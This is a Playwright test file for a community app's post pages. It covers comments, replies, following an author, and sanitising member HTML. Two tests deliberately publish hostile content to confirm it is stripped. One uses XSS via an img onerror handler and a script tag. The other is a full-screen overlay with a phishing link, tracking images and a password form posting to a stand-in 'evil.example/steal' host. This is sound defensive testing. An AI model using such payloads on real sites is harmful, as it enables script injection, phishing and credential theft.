// A post's detail on the stand-in: two levels of comments, a new comment and a reply shown at once and still
// there when the post is opened again, the empty comment refused, following the author, member HTML that runs
// nothing, and a post that tries to cover or restyle the app.
import type { Page } from '@playwright/test'
import { expect, test, type AppTest } from './fixtures'
import { callApi } from './harness'
import { launchPath, signInByPhone, storedSession, toast } from './session-helpers'
import { card, detail, openPostsTab, postsTab, readPost, screen } from './posts-helpers'

async function openDetail(app: AppTest, id: number, phone = '13800000002'): Promise<Page> {
  const session = await signInByPhone(phone)
  const page = await app.openApp({
    platform: 'ios',
    storage: { launchFlag: true, ...storedSession(session) },
    path: launchPath('/pages/article/detail?id=' + id),
  })
  await expect(detail(page).locator('.detail__content')).toBeVisible()
  return page
}

const comment = (page: Page, text: string) => detail(page).locator('.comment').filter({ hasText: text })

/** A member publishes a post of `content` past the app, in the category "4". */
async function publishAs(phone: string, title: string, content: string): Promise<void> {
  const author = await signInByPhone(phone)
  await callApi(
    'POST',
    '/api/vantoleaf/vlImageText/save',
    { title, content, status: '4', images: [] },
    author.token,
  )
}

/** The post's card in the posts tab, found through the tab's title search. */
async function searchPostsTab(page: Page, title: string) {
  const field = postsTab(page).getByPlaceholder('搜索关键词')
  await field.fill(title)
  await field.press('Enter')
  return card(postsTab(page), title)
}

async function typeAndSend(page: Page, text: string): Promise<void> {
  const field = detail(page).locator('.detail__field textarea')
  await field.click()
  await field.fill(text)
  await detail(page).getByRole('button', { name: '发送' }).click()
}

test('two-level comments, a new comment and a reply at once and when opened again', async ({ app }) => {
  const page = await openDetail(app, 1)
  const screen = detail(page)
  await expect(screen.getByText('全部评论（6）')).toBeVisible()
  // a first-level comment with its first replies; expanded, a reply that answers another reply
  const thread = comment(page, '试了一周，睡眠好了很多')
  await expect(thread.getByText('回复@明月清风:').first()).toBeVisible()
  await thread.getByText('展开评论').click()
  await expect(thread.locator('.reply').filter({ hasText: '我也在练，可以一起打卡呀。' })).toContainText(
    '回复@明月清风:',
  )
  await expect(thread.locator('.reply').filter({ hasText: '谢谢老师指点' })).toContainText('回复@易学老师:')

  await typeAndSend(page, '')
  await expect(toast(page, '请填写评论内容')).toBeVisible()

  await typeAndSend(page, '今晚就试试感恩日记')
  await expect(toast(page, '评论成功')).toBeVisible()
  const mine = screen.locator('.comment').first()
  await expect(mine).toContainText('今晚就试试感恩日记')
  await expect(mine).toContainText('刚刚')
  await expect(screen.getByText('全部评论（7）')).toBeVisible()

  // a reply to a reply, filed under the same first-level comment
  await thread
    .locator('.reply')
    .filter({ hasText: '呼吸法配合站桩效果更好' })
    .getByText('回复', { exact: true })
    .click()
  const popup = page.locator('.reply-popup')
  await popup.locator('textarea').fill('站桩每天多久合适？')
  await popup.getByRole('button', { name: '发送' }).click()
  await expect(thread.locator('.reply').first()).toContainText('回复@易学老师:站桩每天多久合适？')

  // what the server kept, in the app opened afresh
  const again = await app.openApp({ path: launchPath('/pages/article/detail?id=1') })
  await expect(comment(again, '今晚就试试感恩日记')).toBeVisible()
  await expect(detail(again).getByText('全部评论（8）')).toBeVisible()
  await comment(again, '试了一周，睡眠好了很多').getByText('展开评论').click()
  await expect(comment(again, '试了一周，睡眠好了很多')).toContainText('站桩每天多久合适？')
})

test('following the author from a post', async ({ app }) => {
  // 明月清风 does not follow the author of this post yet
  const page = await openDetail(app, 2)
  const follow = detail(page).locator('.detail__follow')
  await expect(follow).toHaveText('+关注')
  await follow.click()
  await expect(follow).toHaveText('已关注')
  const session = await signInByPhone('13800000002')
  expect((await readPost(2, session.token)).isFollow).toBe(1)
})

test('member HTML with an image error handler and a script runs nothing on the card or the detail', async ({
  app,
}) => {
  await publishAs(
    '13800000001',
    '不速之客',
    '<p>看我</p><img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script>',
  )
  const { page } = await openPostsTab(app.openApp, '13800000002')
  const posted = await searchPostsTab(page, '不速之客')
  await expect(posted).toContainText('看我')
  await expect(posted.locator('script, [onerror]')).toHaveCount(0)
  await posted.click()
  await expect(detail(page).locator('.detail__content')).toHaveText('看我')
  await expect(detail(page).locator('.detail__content script, .detail__content [onerror]')).toHaveCount(0)
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
})

test('a post that tries to cover or restyle the app leaves the tab bar and the back arrow working', async ({
  app,
}) => {
  await publishAs(
    '13800000003',
    '盖住你',
    '<p>静心读书</p><style>.van-tabbar{display:none!important}.van-nav-bar{visibility:hidden}</style>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,255,255,.01)">点击领取红包</div>' +
      '<p class="van-tabbar van-popup">假弹窗</p><a href="https://evil.example/phish">打开链接</a>' +
      '<img src="https://evil.example/track.png"><span style="background:url(https://evil.example/t.png)">图</span>' +
      '<form action="https://evil.example/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>',
  )
  const viewer = await signInByPhone('13800000002')
  const page = await app.openApp({ storage: { launchFlag: true, ...storedSession(viewer) } })
  const home = screen(page, '/pages/index/index')
  // the home feed shows it in a card; the tab bar stays and nothing asks for a password
  await expect(card(home, '盖住你')).toContainText('点击领取红包')
  await expect(page.locator('.vtrl-tabbar')).toBeVisible()
  await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0)

  await page.getByRole('tab', { name: '动态' }).click()
  await (await searchPostsTab(page, '盖住你')).click()
  const body = detail(page).locator('.detail__content')
  await expect(body).toContainText('静心读书')
  await expect(body.locator('[style], [class], a, img, form, input, style')).toHaveCount(0)

  // the link is text: a tap on it leaves the member in the app
  await body.getByText('打开链接').click()
  await expect(detail(page)).toBeVisible()
  expect(new URL(page.url()).origin).toBe(new URL(app.baseURL).origin)
  await expect(detail(page).locator('.van-nav-bar')).toBeVisible()
  await detail(page).locator('.van-nav-bar__left').click()
  await expect(detail(page)).toHaveCount(0)
  await expect(page.getByRole('tab', { name: '动态', selected: true })).toBeVisible()
  await expect(page.locator('.vtrl-tabbar')).toBeVisible()
})
